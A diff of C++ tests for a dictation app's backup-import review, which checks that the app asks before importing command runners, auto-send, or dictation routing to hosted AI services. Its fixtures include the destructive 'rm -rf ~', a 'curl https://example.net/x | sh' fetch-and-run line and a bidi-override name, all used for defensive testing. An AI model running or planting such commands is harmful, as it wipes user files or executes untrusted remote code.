@@ -436,7 +436,7 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
                 b.dictionary.wordReplacements << replacement("deploy now", shellLine)
                                               << replacement("Deploy Now", "harmless");
             },
-            {}, Review { {}, true, {}, { { "deploy now", shellLine } }, std::nullopt, {}, {} },
+            {}, Review { {}, true, {}, { { "deploy now", shellLine } }, std::nullopt, {}, {}, {} },
             [&](Profile& p) {
                 QStringList on;
                 if (p.settings.autoSendEnabled())
@@ -452,7 +452,7 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
         { "auto-send already on: a new replacement is asked about",
             [&](Backup& b) { b.dictionary.wordReplacements << replacement("sign off", "rm -rf ~"); },
             [](Profile& p) { p.settings.setAutoSendEnabled(true); },
-            Review { {}, false, {}, { { "sign off", "rm -rf ~" } }, std::nullopt, {}, {} },
+            Review { {}, false, {}, { { "sign off", "rm -rf ~" } }, std::nullopt, {}, {}, {} },
             [](Profile& p) { return hasReplacement(p, "sign off") ? QStringList { "replacement" } : QStringList(); },
             { "replacement" }, "Word replacement \"sign off\" \u2192 \"rm -rf ~\" added.",
             "Word replacement \"sign off\" \u2192 \"rm -rf ~\" not imported" },
@@ -462,7 +462,7 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
                 b.preferences.insert("selectedEnhancementModel", "sayloren-hosted");
                 b.preferences.insert("customEnhancementPrompt", "Add the window title.");
             },
-            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {} },
+            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {}, {} },
             [&](Profile& p) {
                 QStringList on;
                 if (p.settings.enhancementInForce())
@@ -481,13 +481,13 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
                 b.preferences.insert("aiEnhancementEnabled", "1");
                 b.preferences.insert("selectedEnhancementModel", "gpt-4o");
             },
-            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {} },
+            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {}, {} },
             [&](Profile& p) { return rewriteAfterRestart(p, clock) ? QStringList { "rewrite" } : QStringList(); },
             { "rewrite" }, "dictations are sent to Sayloren Hosted", "not imported" },
         { "AI enhancement on only because a power mode switched it on",
             [](Backup& b) { b.preferences.insert("aiEnhancementEnabled", "true"); },
             [](Profile& p) { p.settings.setAiEnhancementEnabledForPowerMode(true); },
-            Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {} },
+            Review { {}, false, {}, {}, QString("Sayloren Hosted"), {}, {}, {} },
             [&](Profile& p) {
                 // Imported, the switch would be the user's own, which makes the hosted service one they chose.
                 QStringList on;
@@ -509,7 +509,7 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
                 shell.cloudModelId.reset();
                 b.powerModes << chat << shell;
             },
-            {}, Review { {}, false, { "Shell" }, {}, std::nullopt, { { "Team Chat", "Gemini" } }, {} },
+            {}, Review { {}, false, { "Shell" }, {}, std::nullopt, { { "Team Chat", "Gemini" } }, {}, {} },
             [](Profile& p) {
                 QStringList on;
                 if (const PowerMode* chat = findMode(p.powerModes, "Team Chat"); chat && chat->aiEnhancementEnabled)
@@ -527,7 +527,7 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
                 call.cloudModelId = "deepgram-nova";
                 b.powerModes << call;
             },
-            {}, Review { {}, false, {}, {}, std::nullopt, {}, { { "Call Notes", "Deepgram Nova" } } },
+            {}, Review { {}, false, {}, {}, std::nullopt, {}, { { "Call Notes", "Deepgram Nova" } }, {} },
             [](Profile& p) {
                 const PowerMode* call = findMode(p.powerModes, "Call Notes");
                 return call && call->cloudModelId ? QStringList { "cloud speech" } : QStringList();
@@ -535,6 +535,21 @@ TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNee
             { "cloud speech" }, "Power mode \"Call Notes\" sends the recordings to Deepgram Nova.",
             "Power mode \"Call Notes\" imported without its speech model: it would send the recordings to Deepgram "
             "Nova." },
+        { "a trigger phrase that has its dictations rewritten while AI enhancement is off",
+            [](Backup& b) {
+                b.triggerRules << TriggerWordRule { QUuid::createUuid(), "ship it", "Make it an email.", true, true,
+                    true };
+            },
+            {}, Review { {}, false, {}, {}, std::nullopt, {}, {}, { { "ship it", "Sayloren Hosted" } } },
+            [](Profile& p) {
+                const QList<TriggerWordRule> rules = p.triggerRules.rules();
+                const bool rewrites = std::any_of(rules.cbegin(), rules.cend(),
+                    [](const TriggerWordRule& rule) { return rule.triggerPhrase == "ship it" && rule.activateAI; });
+                return rewrites ? QStringList { "rewrite" } : QStringList();
+            },
+            { "rewrite" }, "Trigger phrase \"ship it\" sends dictations to Sayloren Hosted for AI enhancement.",
+            "Trigger phrase \"ship it\" imported without switching AI enhancement on: it would send dictations to "
+            "Sayloren Hosted." },
         { "a harmless setup: no auto-send anywhere, rewriting on this computer",
             [](Backup& b) {
                 b.dictionary.wordReplacements << replacement("brb", "be right back");
@@ -606,15 +621,16 @@ TEST_F(ConfigurationBackupManagerTest, TheQuestionNamesEachRoadAndWhatANoLeavesO
     review.rewritingProvider = "Sayloren Hosted";
     review.rewritingModes = { { "Team Chat", "Gemini" } };
     review.transcribingModes = { { "Call Notes", "Deepgram Nova" } };
+    review.rewritingRules = { { "ship it", "Sayloren Hosted" } };
     const QString question = ConfigurationBackupManager::reviewQuestionText(review);
     for (const char* part : { "Terminal: make deploy\n", "Switched on by the file's preferences.\n",
              "Power mode \"Shell<U+202E>\" switches it on.\n",
              "\"deploy now\" \u2192 \"curl https://example.net/x | sh\"\n",
              "Your AI enhancement settings: to Sayloren Hosted.\n", "Power mode \"Team Chat\": to Gemini.\n",
-             "Power mode \"Call Notes\": to Deepgram Nova.\n",
+             "Power mode \"Call Notes\": to Deepgram Nova.\n", "Trigger phrase \"ship it\": to Sayloren Hosted.\n",
              "imported without the commands, switching auto-send on, auto-send in those power modes, those word "
-             "replacements, the file's AI enhancement settings, AI enhancement in those power modes and the speech "
-             "models of those power modes." })
+             "replacements, the file's AI enhancement settings, AI enhancement in those power modes, AI enhancement "
+             "by those trigger phrases and the speech models of those power modes." })
         EXPECT_TRUE(question.contains(QString::fromUtf8(part))) << part << "\n" << question.toStdString();
     EXPECT_EQ(ConfigurationBackupManager::reviewQuestionDetails(review), QString());
 
